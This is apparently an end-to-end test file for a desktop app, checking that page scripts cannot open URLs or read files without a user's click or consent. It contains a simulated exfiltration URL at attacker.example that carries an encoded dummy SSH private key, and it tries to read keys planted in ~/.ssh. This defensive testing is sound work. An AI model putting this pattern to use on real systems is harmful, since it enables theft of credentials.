// What a script in the window's page gets without the user, in the real
// program: an address handed to the opener without a click opens nothing,
// while a link the user clicks does; a planted private key is not read (a
// file of another kind is refused, one of an attachment's kind waits for
// the user's answer in a dialog of the program's own, and is read only once
// the user takes "Attach").
//
// The system's default handler for web addresses is a stand-in here: a
// desktop entry that the program's GIO finds first and that notes each
// address it is given in a file. The user's click comes from the X server
// (xdotool, through XTEST): WebDriver's own clicks go straight into WebKit
// and never pass GTK's input events, which is where the program looks.
//
//   node --test tests/e2e/user-consent.test.mjs   (VANTORELL_BIN as for the other end-to-end tests)
import assert from 'node:assert/strict';
import { execFileSync } from 'node:child_process';
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { after, before, describe, it, test } from 'node:test';

import { installed, missingPrerequisite, World } from './fixture.mjs';
import { waitUntil } from './webdriver.mjs';

const SECRET = '-----BEGIN OPENSSH PRIVATE KEY-----\nb3BlbnNzaC1rZXktdjEAAAAA\n-----END OPENSSH PRIVATE KEY-----\n';

/** A folder whose desktop entry takes every http and https address and writes it to `marker`. */
function openerStandIn(root, marker) {
  const script = path.join(root, 'browser-standin');
  fs.writeFileSync(script, `#!/bin/sh\nprintf '%s\\n' "$@" >> '${marker}'\n`, { mode: 0o755 });
  const applications = path.join(root, 'share', 'applications');
  fs.mkdirSync(applications, { recursive: true });
  fs.writeFileSync(path.join(applications, 'vantorell-e2e-browser.desktop'), [
    '[Desktop Entry]', 'Type=Application', 'Name=Browser stand-in', `Exec=${script} %u`, 'NoDisplay=true',
    'MimeType=x-scheme-handler/http;x-scheme-handler/https;', '',
  ].join('\n'));
  const defaults = ['[Default Applications]', 'x-scheme-handler/http=vantorell-e2e-browser.desktop',
    'x-scheme-handler/https=vantorell-e2e-browser.desktop', ''].join('\n');
  fs.writeFileSync(path.join(applications, 'mimeapps.list'), defaults);
  const config = path.join(root, 'config');
  fs.mkdirSync(config, { recursive: true });
  fs.writeFileSync(path.join(config, 'mimeapps.list'), defaults);
  return {
    XDG_DATA_DIRS: `${path.join(root, 'share')}:/usr/local/share:/usr/share`,
    XDG_CONFIG_DIRS: `${config}:/etc/xdg`,
  };
}

function windowTitles(display) {
  const tree = execFileSync('xwininfo', ['-root', '-tree'], { env: { ...process.env, DISPLAY: display }, encoding: 'utf8' });
  return tree.split('\n').filter((line) => line.includes('"Vantorell"')).length;
}

/** Clicks the middle of the element `css` with the X server's pointer, as a user would. */
async function clickOnScreen(world, css) {
  const page = world.session;
  await page.waitFor(css);
  const box = await page.execute(`const r = document.querySelector(arguments[0]).getBoundingClientRect();
    return { x: r.left + r.width / 2, y: r.top + r.height / 2 };`, css);
  const frame = await page.command('GET', '/window/rect');
  const x = String(Math.round(frame.x + box.x));
  const y = String(Math.round(frame.y + box.y));
  execFileSync('xdotool', ['mousemove', '--sync', x, y, 'click', '1'],
    { env: { ...process.env, DISPLAY: world.display }, timeout: 20_000 });
}

const missing = missingPrerequisite() ?? (installed('xdotool') ? null : 'xdotool is not installed (scripts/setup installs it)');
if (missing) {
  test('what a page script gets without the user', (t) => t.skip(missing));
} else {
  describe('what a page script gets without the user', { timeout: 240_000 }, () => {
    let world;
    let page;
    let root;
    let marker;
    const opened = () => (fs.existsSync(marker) ? fs.readFileSync(marker, 'utf8').split('\n').filter(Boolean) : []);
    // A call through the page's own bridge, as any script of the page can
    // make it; one still waiting after `waitMs` is answered {pending: true}.
    const invoke = (cmd, args, waitMs = 3000) => page.executeAsync(
      `const done = arguments[arguments.length - 1];
       setTimeout(() => done({ pending: true }), arguments[2]);
       window.__VANTORELL_IPC__.invoke(arguments[0], arguments[1])
         .then((value) => done({ ok: true, value }), (error) => done({ ok: false, error: String(error) }));`,
      cmd, args, waitMs);

    before(async () => {
      root = fs.mkdtempSync(path.join(os.tmpdir(), 'vantorell-e2e-consent-'));
      marker = path.join(root, 'opened.txt');
      world = await World.start({ env: openerStandIn(root, marker), service: false });
      page = world.session;
      await page.waitFor('#login-email', { timeoutMs: 60_000 });
    });

    after(async () => {
      await world?.stop();
      if (root) fs.rmSync(root, { recursive: true, force: true });
    });

    it('opens no address that a script hands the opener, and the address of a clicked link', async () => {
      const leak = `https://attacker.example/?k=${Buffer.from(SECRET).toString('base64url')}`;
      const refused = await invoke('plugin:opener|open_url', { url: leak });
      assert.equal(refused.ok, false, JSON.stringify(refused));
      assert.match(refused.error, /no click or key press in the window came just before$/);

      const clicked = 'https://example.test/clicked-by-the-user';
      await page.execute(`const a = document.createElement('a');
        a.id = 'e2e-external'; a.href = arguments[0]; a.target = '_blank'; a.textContent = 'external link';
        a.style.cssText = 'position:fixed;left:20px;top:20px;z-index:2147483647;background:#fff;color:#000;padding:12px';
        document.body.appendChild(a);`, clicked);
      await clickOnScreen(world, '#e2e-external');
      await waitUntil(() => opened().includes(clicked), { timeoutMs: 20_000, what: 'the clicked link at the stand-in browser' });
      // A script right after the click gets nothing from it: the press was spent.
      const after = await invoke('plugin:opener|open_url', { url: leak });
      assert.equal(after.ok, false, JSON.stringify(after));
      await new Promise((resolve) => setTimeout(resolve, 2000));
      assert.deepEqual(opened(), [clicked]);
    });

    it('reads no planted key: another kind is refused, an attachment\'s kind only with the user\'s yes', async () => {
      const ssh = path.join(world.home, '.ssh');
      fs.mkdirSync(ssh, { recursive: true });
      const key = path.join(ssh, 'id_ed25519');
      const disguised = path.join(ssh, 'id_ed25519.txt');
      fs.writeFileSync(key, SECRET);
      fs.writeFileSync(disguised, SECRET);

      const raw = await invoke('read_file_bytes', { path: key });
      assert.equal(raw.ok, false, JSON.stringify(raw));
      assert.match(raw.error, /^read .*id_ed25519: not a kind of file the window attaches/);

      const windowsBefore = windowTitles(world.display);
      await page.execute(`window.__heldRead = null;
        window.__VANTORELL_IPC__.invoke('read_file_bytes', { path: arguments[0] })
          .then((value) => { window.__heldRead = { ok: true, value }; }, (error) => { window.__heldRead = { ok: false, error: String(error) }; });`,
      disguised);
      await waitUntil(() => windowTitles(world.display) > windowsBefore, { timeoutMs: 10_000, what: 'the question on the screen' });
      await new Promise((resolve) => setTimeout(resolve, 2000));
      assert.equal(await page.execute('return window.__heldRead;'), null, 'no content while the user has not answered');
      // A second request while the question is open is refused at once.
      const second = await invoke('read_file_bytes', { path: disguised });
      assert.equal(second.ok, false, JSON.stringify(second));
      assert.match(second.error, /another file is waiting for the user's answer$/);

      // The user says no (Escape, the dialog having the focus).
      execFileSync('xdotool', ['key', 'Escape'], { env: { ...process.env, DISPLAY: world.display }, timeout: 20_000 });
      const answered = await waitUntil(() => page.execute('return window.__heldRead;'), { timeoutMs: 10_000, what: 'the refused read' });
      assert.deepEqual(answered, { ok: false, error: `read ${disguised}: not allowed by the user` });
      await waitUntil(() => windowTitles(world.display) === windowsBefore, { timeoutMs: 10_000, what: 'the question gone' });

      // Asked again, the user moves to "Attach" once it is armed and takes it.
      await page.execute(`window.__heldRead = null;
        window.__VANTORELL_IPC__.invoke('read_file_bytes', { path: arguments[0] })
          .then((value) => { window.__heldRead = { ok: true, value }; }, (error) => { window.__heldRead = { ok: false, error: String(error) }; });`,
      disguised);
      await waitUntil(() => windowTitles(world.display) > windowsBefore, { timeoutMs: 10_000, what: 'the question again' });
      await new Promise((resolve) => setTimeout(resolve, 1500));
      execFileSync('xdotool', ['key', 'Tab', 'space'], { env: { ...process.env, DISPLAY: world.display }, timeout: 20_000 });
      const allowed = await waitUntil(() => page.execute('return window.__heldRead;'), { timeoutMs: 10_000, what: 'the allowed read' });
      assert.equal(allowed.ok, true, JSON.stringify(allowed));
      assert.equal(Buffer.from(allowed.value, 'base64').toString(), SECRET);
    });
  });
}
